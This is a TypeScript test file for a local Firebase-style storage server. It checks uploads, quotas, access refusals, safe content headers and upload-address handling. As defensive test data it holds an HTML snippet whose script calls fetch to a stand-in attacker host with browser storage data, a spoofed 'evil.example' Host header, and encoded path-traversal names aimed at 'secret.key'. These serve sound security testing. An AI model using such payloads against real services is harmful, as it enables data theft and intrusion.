/*
 * Drives a running storage server from outside, through the Firebase SDK, plain `fetch` and
 * hand-made requests, and checks what it stores, serves and refuses. One server and one signed-up
 * user are shared by nearly all tests, and files stay in place between them, so some tests depend
 * on what earlier ones left behind. The quota test starts a second server of its own, since it
 * needs a much smaller limit.
 */
import assert from 'node:assert/strict';
import { randomBytes } from 'node:crypto';
import { mkdtempSync, readFileSync, readdirSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { after, before, describe, test } from 'node:test';
import { get, ref as dbRef } from 'firebase/database';
import {
  deleteObject,
  getBytes,
  getDownloadURL,
  getMetadata,
  listAll,
  ref,
  uploadBytes,
  uploadBytesResumable,
} from 'firebase/storage';

import { startServer } from '../src/main';
import { client, signUp, startTestServer, type Client, type TestServer } from './helpers';
import { raw } from './raw-http';

/**
 * Filled in by `before`, so these are still unset while the `describe` bodies run; code there may
 * use them only inside functions that are called later.
 */
let server: TestServer;
let c: Client;
let uid: string;

before(async () => {
  server = await startTestServer();
  c = client(server);
  uid = (await signUp(c)).uid;
});

after(async () => {
  await c.close();
  await server.stop();
});

/**
 * Profile photos are checked by content as well as by declared type, so accepted photos in these
 * tests begin with one of these heads. What follows the head can be random.
 */
const JPEG_HEAD = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 0x4a, 0x46, 0x49, 0x46, 0, 1]);
const PNG_HEAD = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d]);
const HTML = Buffer.from('<html><script>fetch("//evil.example/?" + localStorage.length)</script>');

/**
 * Returns the error code of a promise that must reject. The `assert.fail` stands outside the
 * `try`; inside it, its own error would be caught and returned as if it were the refusal.
 */
async function refusal(promise: Promise<unknown>): Promise<{ code: string }> {
  try {
    await promise;
  } catch (error: any) {
    return { code: error.code };
  }
  assert.fail('expected a refusal');
}

describe('uploads and downloads', () => {
  test('a small profile photo: upload, metadata, download address and bytes', async () => {
    // Twelve head bytes plus 2988 random ones make exactly 3000, the size checked below.
    const bytes = Buffer.concat([JPEG_HEAD, randomBytes(3000 - JPEG_HEAD.length)]);
    const photo = ref(c.storage, `users/${uid}/profile/profile.jpg`);
    const result = await uploadBytes(photo, bytes, { contentType: 'image/jpeg' });
    assert.equal(result.metadata.size, 3000);
    assert.equal(result.metadata.fullPath, `users/${uid}/profile/profile.jpg`);
    const metadata = await getMetadata(photo);
    assert.equal(metadata.contentType, 'image/jpeg');
    const url = await getDownloadURL(photo);
    // Slashes in the object name are escaped as `%2F`, which keeps the whole name in one path
    // segment. The pattern stops at `token=` because the token's value is not known beforehand.
    assert.match(
      url,
      new RegExp(
        `^${server.url}/v0/b/tribora-local.appspot.com/o/users%2F${uid}%2Fprofile%2Fprofile.jpg\\?alt=media&token=`,
      ),
    );
    // The address works without any credential, as it does in an <img> tag.
    const fetched = await fetch(url);
    assert.equal(fetched.headers.get('content-type'), 'image/jpeg');
    assert.deepEqual(Buffer.from(await fetched.arrayBuffer()), bytes);
    // With another token the same address gives 401, so the token in the query is what grants the
    // access seen above.
    assert.equal((await fetch(url.replace(/token=[^&]+/, 'token=guess'))).status, 401);
  });

  test('a file above 256 KiB goes through the resumable protocol', async () => {
    // Random content makes a lost, repeated or misplaced chunk show up when the bytes are compared
    // at the end.
    const bytes = randomBytes(700 * 1024);
    const file = ref(c.storage, `users/${uid}/documents/brief.pdf`);
    const chunks: number[] = [];
    const task = uploadBytesResumable(file, bytes, { contentType: 'application/pdf' });
    task.on('state_changed', (s) => chunks.push(s.bytesTransferred));
    const done = await task;
    assert.equal(done.metadata.size, bytes.length);
    assert.ok(chunks.length > 1, 'progress was reported in several steps');
    assert.deepEqual(Buffer.from(await getBytes(file)), bytes);
    const listing = await listAll(ref(c.storage, `users/${uid}`));
    // `profile` is there because the previous test stored a photo, so this test cannot pass when
    // run alone. Sorting removes any dependence on the order of the listing.
    assert.deepEqual(listing.prefixes.map((p) => p.name).sort(), ['documents', 'profile']);
    // Asking for the address of a deleted object must fail with the SDK's not-found code, not with
    // a permission error.
    await deleteObject(file);
    assert.equal((await refusal(getDownloadURL(file))).code, 'storage/object-not-found');
  });
});

describe('refusals', () => {
  // A function rather than a value, because `c` and `uid` are not set yet when this `describe`
  // body runs.
  const profile = () => ref(c.storage, `users/${uid}/profile/profile.jpg`);
  // Each attempt is a function, so nothing is sent until its test calls it. The resumable JPEG
  // case is padded with 300 KiB of zeros to pass 256 KiB, and the size cases exceed 10 MB by a
  // single byte. An upload task can be awaited but is not typed as a promise, hence the casts.
  const cases: [string, () => Promise<unknown>][] = [
    [
      'an SVG profile photo',
      () =>
        uploadBytes(profile(), Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"/>'), {
          contentType: 'image/svg+xml',
        }),
    ],
    [
      'a page posing as a PNG profile photo',
      () => uploadBytes(profile(), HTML, { contentType: 'image/png' }),
    ],
    [
      'a page posing as a JPEG profile photo (resumable)',
      () =>
        uploadBytesResumable(profile(), Buffer.concat([HTML, Buffer.alloc(300 * 1024)]), {
          contentType: 'image/jpeg',
        }) as unknown as Promise<unknown>,
    ],
    [
      'non-image profile photo',
      () =>
        uploadBytes(ref(c.storage, `users/${uid}/profile/profile.jpg`), Buffer.from('hello'), {
          contentType: 'text/plain',
        }),
    ],
    [
      "another user's folder",
      () =>
        uploadBytes(ref(c.storage, 'users/someone-else/profile/profile.jpg'), Buffer.from('x'), {
          contentType: 'image/png',
        }),
    ],
    [
      'a shared folder',
      () =>
        uploadBytes(ref(c.storage, 'courts/photos/court-01.png'), Buffer.from('x'), {
          contentType: 'image/png',
        }),
    ],
    [
      'more than 10 MB (multipart)',
      () => uploadBytes(ref(c.storage, `users/${uid}/big.bin`), Buffer.alloc(10 * 1024 * 1024 + 1)),
    ],
    [
      'more than 10 MB (resumable)',
      () =>
        uploadBytesResumable(
          ref(c.storage, `users/${uid}/big.bin`),
          Buffer.alloc(10 * 1024 * 1024 + 1),
        ) as unknown as Promise<unknown>,
    ],
  ];
  // The SDK gives the same code for all of these reasons, so this loop proves a refusal but not
  // its cause; the next test reads the messages.
  for (const [name, attempt] of cases) {
    test(name, async () => {
      assert.equal((await refusal(attempt())).code, 'storage/unauthorized');
    });
  }

  test('refusals explain themselves in the answer body', async () => {
    const token = await c.auth.currentUser!.getIdToken();
    // A `start` command carries no file content, only a declared type and size. The refusals below
    // are therefore decided before any file bytes are sent.
    const upload = (name: string, type: string, size: number) =>
      fetch(`${server.url}/v0/b/tribora-local.appspot.com/o?name=${encodeURIComponent(name)}`, {
        method: 'POST',
        headers: {
          Authorization: `Firebase ${token}`,
          'X-Goog-Upload-Protocol': 'resumable',
          'X-Goog-Upload-Command': 'start',
          'X-Goog-Upload-Header-Content-Length': String(size),
          'Content-Type': 'application/json',
        },
        body: JSON.stringify({ name, contentType: type }),
      });
    const notImage = await upload(`users/${uid}/profile/profile.jpg`, 'application/pdf', 10);
    assert.equal(notImage.status, 403);
    assert.match(((await notImage.json()) as any).error.message, /must be a PNG, JPEG/);
    const tooBig = await upload(`users/${uid}/video.mp4`, 'video/mp4', 11 * 1024 * 1024);
    assert.match(((await tooBig.json()) as any).error.message, /at most 10 MB/);
  });

  test('object names that climb out of their folder are refused', async () => {
    // Decoded, these are `users/../../secret.key`, `../secret.key` and `users/a//b`, the last with
    // an empty segment. The slashes stay encoded because `fetch` would otherwise resolve the `..`
    // parts itself and the server would not see them.
    for (const name of ['users%2F..%2F..%2Fsecret.key', '..%2Fsecret.key', 'users%2Fa%2F%2Fb']) {
      const response = await fetch(
        `${server.url}/v0/b/tribora-local.appspot.com/o/${name}?alt=media`,
      );
      assert.equal(response.status, 400, name);
    }
  });
});

test('sample photos and judgement documents are served to anyone by their stored address', async () => {
  const courts = (await get(dbRef(c.db, 'courts'))).val();
  // The address comes from the database record, so this also checks that the stored sample data
  // points at a file the server really serves.
  const photo = Object.values<any>(courts)[0].photos[0].uri;
  const image = await fetch(photo);
  assert.equal(image.headers.get('content-type'), 'image/png');
  // The first four bytes are compared as well as the header, because a header alone would not show
  // that picture data came back.
  assert.deepEqual(
    [...Buffer.from(await image.arrayBuffer()).subarray(0, 4)],
    [0x89, 0x50, 0x4e, 0x47],
  );
  // Takes the first case in the dump that has a judgement. If there were none, the address would
  // be undefined and the fetch would fail.
  const dump = (await (await fetch(`${server.url}/_local/dump`)).json()) as any;
  const judgement = Object.values<any>(dump.database.cases).find((k) => k.judgement)?.judgement;
  const pdf = await fetch(judgement);
  assert.equal(pdf.headers.get('content-type'), 'application/pdf');
  assert.match(
    Buffer.from(await pdf.arrayBuffer())
      .subarray(0, 8)
      .toString(),
    /^%PDF-1\./,
  );
  // Imitates the question a browser asks before a cross-origin upload. The requested headers must
  // come back as allowed, and the upload address header must be exposed, or a page's script could
  // not read it.
  const preflight = await fetch(photo, {
    method: 'OPTIONS',
    headers: {
      'Access-Control-Request-Headers': 'authorization,x-goog-upload-protocol',
      Origin: 'http://elsewhere',
    },
  });
  assert.equal(
    preflight.headers.get('access-control-allow-headers'),
    'authorization,x-goog-upload-protocol',
  );
  assert.match(preflight.headers.get('access-control-expose-headers') ?? '', /X-Goog-Upload-URL/);
});

// Both uploads go to the same object name, so the two addresses can differ only in their token.
// The old one must give 401 although an object still exists there.
test('each upload gets a new download address; the old one stops working', async () => {
  const photo = ref(c.storage, `users/${uid}/profile/profile.jpg`);
  await uploadBytes(photo, Buffer.concat([JPEG_HEAD, randomBytes(100)]), {
    contentType: 'image/jpeg',
  });
  const first = await getDownloadURL(photo);
  await uploadBytes(photo, Buffer.concat([JPEG_HEAD, randomBytes(100)]), {
    contentType: 'image/jpeg',
  });
  const second = await getDownloadURL(photo);
  assert.notEqual(first, second);
  assert.equal((await fetch(second)).status, 200);
  assert.equal((await fetch(first)).status, 401);
});

test('downloads are never run as pages of the app: only raster pictures show inline', async () => {
  // Columns are the name, the content, the declared type and the disposition expected at the start
  // of the header. An SVG is an image by type but can hold script, so it is expected as an
  // attachment.
  const files: [string, Buffer, string, string][] = [
    ['page.html', HTML, 'text/html', 'attachment'],
    [
      'drawing.svg',
      Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"/>'),
      'image/svg+xml',
      'attachment',
    ],
    ['brief.pdf', Buffer.from('%PDF-1.4'), 'application/pdf', 'attachment'],
    ['photo.png', PNG_HEAD, 'image/png', 'inline'],
    ['photo.jpg', JPEG_HEAD, 'image/jpeg', 'inline'],
  ];
  for (const [name, bytes, contentType, disposition] of files) {
    // These go into `shared` because the `profile` folder refuses anything but pictures.
    const file = ref(c.storage, `users/${uid}/shared/${name}`);
    // An uploader's own disposition must not turn a page back into an inline one.
    await uploadBytes(file, bytes, { contentType, contentDisposition: 'inline' });
    const answer = await fetch(await getDownloadURL(file));
    assert.equal(answer.headers.get('x-content-type-options'), 'nosniff', name);
    // If a browser does open such a file as a document, `sandbox` keeps its scripts from running
    // and gives it an origin separate from the app's.
    assert.equal(answer.headers.get('content-security-policy'), 'sandbox', name);
    // Only the beginning is matched, so the header may go on with parameters such as a file name.
    assert.match(
      answer.headers.get('content-disposition') ?? '',
      new RegExp(`^${disposition}`),
      name,
    );
  }
});

test('a signed-out listing shows no file of any user', async () => {
  await uploadBytes(ref(c.storage, `users/${uid}/notes/a.txt`), Buffer.from('a'));
  // The whole answer is returned as text, so a user id is noticed wherever it appears, be it a
  // prefix, an object name or a message.
  const list = async (prefix: string, token?: string) => {
    const answer = await fetch(
      `${server.url}/v0/b/tribora-local.appspot.com/o?prefix=${encodeURIComponent(prefix)}&delimiter=%2F`,
      token ? { headers: { Authorization: `Firebase ${token}` } } : {},
    );
    return JSON.stringify(await answer.json());
  };
  // Each of these prefixes would include the user's folder, from the broadest down to `users/`
  // itself.
  for (const prefix of ['', 'user', 'users/']) {
    const seen = await list(prefix);
    assert.doesNotMatch(seen, new RegExp(uid), prefix);
  }
  // The counterpart to the checks above: the owner does see the file, so its absence there is not
  // because the listing is broken or the file missing.
  assert.match(await list(`users/${uid}/notes/`, await c.auth.currentUser!.getIdToken()), /a\.txt/);
});

describe('unfinished uploads and the quota', () => {
  // Opens a resumable upload without sending any bytes and hands back the raw response, so that
  // callers can check refusals as well as take the upload address.
  const start = async (name: string, size: number) => {
    const token = await c.auth.currentUser!.getIdToken();
    return fetch(
      `${server.url}/v0/b/tribora-local.appspot.com/o?name=${encodeURIComponent(name)}`,
      {
        method: 'POST',
        headers: {
          Authorization: `Firebase ${token}`,
          'X-Goog-Upload-Protocol': 'resumable',
          'X-Goog-Upload-Command': 'start',
          'X-Goog-Upload-Header-Content-Length': String(size),
          'Content-Type': 'application/json',
        },
        body: JSON.stringify({ name, contentType: 'application/octet-stream' }),
      },
    );
  };
  // Sends a follow-up command to an upload address. None of the calls here adds an Authorization
  // header; the address itself identifies the upload.
  const command = (url: string, headers: Record<string, string>, body?: Buffer) =>
    fetch(url, { method: 'POST', headers, body: body ? new Uint8Array(body) : undefined });

  test('the upload address is this server, whatever Host the start request named', async () => {
    const token = await c.auth.currentUser!.getIdToken();
    const name = `users/${uid}/open/host.bin`;
    const answer = await raw(server.port, {
      method: 'POST',
      path: `/v0/b/tribora-local.appspot.com/o?name=${encodeURIComponent(name)}`,
      headers: {
        Host: 'evil.example',
        Authorization: `Firebase ${token}`,
        'X-Goog-Upload-Protocol': 'resumable',
        'X-Goog-Upload-Command': 'start',
        'Content-Type': 'application/json',
      },
      body: JSON.stringify({ name }),
    });
    const address = String(answer.headers['x-goog-upload-url']);
    // The address must be built from the server's own URL. Taking it from the Host header would
    // send the client's file content to `evil.example`.
    assert.ok(address.startsWith(`${server.url}/v0/b/`), address);
    // Cancelling gives the open upload back. The next test opens four for the same user, which is
    // the limit, so one left over would make it fail.
    await fetch(address, { method: 'POST', headers: { 'X-Goog-Upload-Command': 'cancel' } });
    // A client naming this server by localhost or an IP address at its port gets that back.
    const named = await raw(server.port, {
      method: 'POST',
      path: `/v0/b/tribora-local.appspot.com/o?name=${encodeURIComponent(name)}`,
      headers: {
        Host: `localhost:${server.port}`,
        Authorization: `Firebase ${token}`,
        'X-Goog-Upload-Protocol': 'resumable',
        'X-Goog-Upload-Command': 'start',
        'Content-Type': 'application/json',
      },
      body: JSON.stringify({ name }),
    });
    const local = String(named.headers['x-goog-upload-url']);
    assert.ok(local.startsWith(`http://localhost:${server.port}/v0/b/`), local);
    // The name is swapped for the IPv4 address before cancelling, since `localhost` may resolve to
    // an IPv6 address on some machines.
    await fetch(local.replace('localhost', '127.0.0.1'), {
      method: 'POST',
      headers: { 'X-Goog-Upload-Command': 'cancel' },
    });
  });

  test('chunks wait on disk, and one user keeps at most four uploads open', async () => {
    const urls: string[] = [];
    // Each of the four declares 1 MiB and stays open, because nothing is finalized. The fifth is
    // then refused with 402 and a message naming the limit.
    for (let i = 0; i < 4; i++) {
      const answer = await start(`users/${uid}/open/${i}.bin`, 1024 * 1024);
      assert.equal(answer.status, 200);
      urls.push(answer.headers.get('x-goog-upload-url')!);
    }
    const fifth = await start(`users/${uid}/open/4.bin`, 1024 * 1024);
    assert.equal(fifth.status, 402);
    assert.match(((await fifth.json()) as any).error.message, /at most 4 at a time/);
    // 256 KiB is a quarter of the declared size, so the upload stays unfinished and its bytes have
    // to wait somewhere; the server must report 262144 received.
    const chunk = randomBytes(256 * 1024);
    const sent = await command(
      urls[0]!,
      { 'X-Goog-Upload-Command': 'upload', 'X-Goog-Upload-Offset': '0' },
      chunk,
    );
    assert.equal(sent.headers.get('x-goog-upload-size-received'), String(chunk.length));
    // Looks through all waiting files for one equal to the chunk, without assuming how they are
    // named or ordered.
    const waiting = readdirSync(join(server.dataDir, 'uploads')).map((f) =>
      readFileSync(join(server.dataDir, 'uploads', f)),
    );
    assert.ok(waiting.some((bytes) => bytes.equals(chunk)));
    for (const url of urls) await command(url, { 'X-Goog-Upload-Command': 'cancel' });
    // Requires the folder to be completely empty, so uploads opened by earlier tests must have
    // been finished or cancelled as well.
    assert.deepEqual(readdirSync(join(server.dataDir, 'uploads')), []);
    // The name refused a moment ago is accepted now, which shows that cancelling frees places and
    // does not merely delete files.
    assert.equal((await start(`users/${uid}/open/4.bin`, 10)).status, 200);
  });

  test('an account keeps at most its quota of files; replacing a file frees its old size', async () => {
    const dataDir = mkdtempSync(join(tmpdir(), 'tribora-quota-'));
    // Port 0 lets the system pick a free port, so this server can run beside the shared one. The
    // quota is 1 MiB, or 1048576 bytes.
    const small = await startServer({ port: 0, dataDir, quiet: true, userQuotaBytes: 1024 * 1024 });
    const q = client(small);
    try {
      const owner = (await signUp(q)).uid;
      // One part is 614400 bytes. It fits the quota alone, but two make 1228800 and do not, so
      // `b.bin` and `c.bin` are both refused while `a.bin` is stored.
      const part = () => randomBytes(600 * 1024);
      await uploadBytes(ref(q.storage, `users/${owner}/a.bin`), part());
      assert.equal(
        (await refusal(uploadBytes(ref(q.storage, `users/${owner}/b.bin`), part()))).code,
        'storage/quota-exceeded',
      );
      assert.equal(
        (
          await refusal(
            uploadBytesResumable(
              ref(q.storage, `users/${owner}/c.bin`),
              part(),
            ) as unknown as Promise<unknown>,
          )
        ).code,
        'storage/quota-exceeded',
      );
      // Replacing `a.bin` must succeed: with the old 614400 bytes released, the total stays at
      // 614400. Counting old and new together would exceed the quota and reject this call.
      await uploadBytes(ref(q.storage, `users/${owner}/a.bin`), part());
    } finally {
      // The client goes first, then the server, and the folder last, so that nothing is still
      // using the files when they are removed.
      await q.close();
      await small.close();
      rmSync(dataDir, { recursive: true, force: true });
    }
  });
});
